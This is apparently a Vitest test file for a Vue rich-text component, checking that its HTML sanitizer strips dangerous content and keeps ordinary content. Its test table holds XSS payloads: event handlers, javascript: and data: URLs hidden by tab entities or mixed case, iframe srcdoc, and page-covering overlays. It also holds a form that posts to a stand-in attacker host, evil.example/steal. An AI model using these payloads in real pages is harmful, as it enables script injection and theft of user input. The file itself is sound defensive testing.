// @vitest-environment happy-dom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import './RichText.happy-dom'
import RichText from './RichText.vue'

/**
 * Renders HTML strings through RichText and inspects the resulting elements instead of comparing
 * markup. The render helper mounts the component in document.body and hands back the wrapper with
 * its root element, and threats walks that tree and names whatever could run, load or restyle
 * something. The first table expects that list to be empty for each input. The remaining tests
 * cover the other side: ordinary content survives, a tapped link turns into an event for the
 * screen, and empty input renders nothing.
 */
function render(html: string) {
  const wrapper = mount(RichText, { props: { html }, attachTo: document.body })
  const root = wrapper.element as HTMLElement
  return { wrapper, root }
}

const HANDLER = /^on/i
/**
 * Anchored at the start, so only the scheme counts and the same words later in an address do not
 * match.
 */
const DANGEROUS_ADDRESS = /^\s*(?:java\s*script|vbscript|data):/i

// Everything the rendered tree still holds that could run or load something.
function threats(root: HTMLElement): string[] {
  const found: string[] = []
  // Only descendants are visited, so a class on the component's own root element is not reported.
  for (const el of root.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (['script', 'iframe', 'object', 'embed', 'form', 'style', 'svg', 'link', 'meta', 'base'].includes(tag))
      found.push(`<${tag}>`)
    for (const attr of el.attributes) {
      if (HANDLER.test(attr.name)) found.push(`${tag}[${attr.name}]`)
      if (['href', 'src', 'action', 'formaction', 'poster', 'srcdoc', 'xlink:href'].includes(attr.name)) {
        // eslint-disable-next-line no-control-regex -- browsers drop these inside a scheme
        const plain = attr.value.replace(/[\u0000-\u0020]/g, '')
        // The address is compared with its control characters and spaces removed: a tab inside
        // "java script:" disappears and the scheme matches. A data: address passes only as an
        // image on an img, and srcdoc is reported whatever it holds.
        if (
          attr.name === 'srcdoc' ||
          (DANGEROUS_ADDRESS.test(plain) && !(tag === 'img' && /^data:image\//.test(plain)))
        ) {
          found.push(`${tag}[${attr.name}=${attr.value}]`)
        }
      }
      // Only styles that can lift content out of the flow or load an address are reported. Plain
      // ones such as text-align and color have to pass, since a later test expects them to be
      // kept.
      if (attr.name === 'style' && /position|url\(|z-index/i.test(attr.value)) found.push(`${tag}[style=${attr.value}]`)
      // The app's style sheets are global to the page, so a class such as van-overlay in the
      // content could take on the app's own look.
      if (attr.name === 'class' || attr.name === 'id') found.push(`${tag}[${attr.name}]`)
    }
  }
  return found
}

describe('RichText', () => {
  it.each([
    ['a picture with an error handler', '<img src=x onerror="alert(1)">'],
    ['an svg with a load handler', '<svg onload="alert(1)"><circle r="4"/></svg>'],
    ['a javascript: link', '<a href="javascript:alert(1)">看看</a>'],
    ['a javascript: link hidden by a tab entity', '<a href="java&#09;script:alert(1)">看看</a>'],
    ['a javascript: link in upper case with spaces', '<a href=" JaVaScRiPt:alert(1)">看看</a>'],
    ['a frame with its own document', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    [
      'a style sheet that covers the page',
      '<style>body:after{content:"";position:fixed;inset:0;z-index:9999}</style><p>正文</p>',
    ],
    ['an inline overlay', '<div style="position:fixed;top:0;left:0;z-index:9999;background:url(x.png)">点我领奖</div>'],
    ['a data: page as a link', '<a href="data:text/html,<script>alert(1)</script>">打开</a>'],
    ['a data: page as a video', '<video src="data:text/html,<script>alert(1)</script>"></video>'],
    ['a script element', '<p>简介</p><script>alert(1)</script>'],
    ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">'],
    [
      'a form posting elsewhere',
      '<form action="https://evil.example/steal"><input name="code"><button>提交</button></form>',
    ],
    ['a handler on a paragraph', '<p onclick="alert(1)" onmouseover="alert(2)">简介</p>'],
    ['a class borrowed from the app', '<div class="van-overlay" id="app">遮罩</div>'],
  ])('should leave nothing dangerous of %s', (_, html) => {
    const { root } = render(html)
    // Comparing with an empty list, not just its length, makes a failure print the names of the
    // elements and attributes that were left.
    expect(threats(root)).toEqual([])
  })

  it('should keep the text, paragraphs and pictures of a normal introduction, pictures lazy', () => {
    const { root } = render(
      '<p>临江万里驾校成立于1996年。</p><p><img src="/static/img/school-1-intro.png" alt="场地"></p>' +
        '<p style="text-align:center;color:#333"><strong>安全第一</strong>、<em>学员至上</em></p>' +
        '<ul><li>C1</li><li>C2</li></ul><img src="data:image/png;base64,iVBORw0KGgo=">',
    )
    expect(root.textContent).toContain('临江万里驾校成立于1996年。')
    const pictures = [...root.querySelectorAll('img')]
    expect(pictures.map((p) => p.getAttribute('src'))).toEqual([
      '/static/img/school-1-intro.png',
      'data:image/png;base64,iVBORw0KGgo=',
    ])
    // The input carries no loading attribute, so the value must have been added while rendering,
    // for the data: picture as well.
    expect(pictures.every((p) => p.getAttribute('loading') === 'lazy')).toBe(true)
    expect(root.querySelector('strong')?.textContent).toBe('安全第一')
    expect(root.querySelector('em')).not.toBeNull()
    expect(root.querySelectorAll('li')).toHaveLength(2)
    // The style is written back in normal form: a space after each colon and no closing semicolon,
    // with both declarations kept.
    expect(root.querySelector('p[style]')?.getAttribute('style')).toBe('text-align: center; color: #333')
  })

  it('should keep a web link but never leave the app when it is tapped, telling the screen instead', async () => {
    const { wrapper, root } = render('<p><a href="https://velmora.example/news/1">详情</a></p>')
    const link = root.querySelector('a') as HTMLAnchorElement
    expect(link.getAttribute('href')).toBe('https://velmora.example/news/1')
    // The event must be cancelable, or defaultPrevented would stay false whatever the handler did,
    // and it must bubble to reach a handler placed on an element around the link.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    link.dispatchEvent(click)
    expect(click.defaultPrevented).toBe(true)
    // The outer list holds one entry per event and the inner one its arguments, so this also
    // proves that the tap was reported exactly once.
    expect(wrapper.emitted('linkTap')).toEqual([['https://velmora.example/news/1']])
  })

  it.each([[''], [null], [undefined]])('should render nothing for %j', (html) => {
    const wrapper = mount(RichText, { props: { html } })
    expect(wrapper.element.innerHTML).toBe('')
  })
})
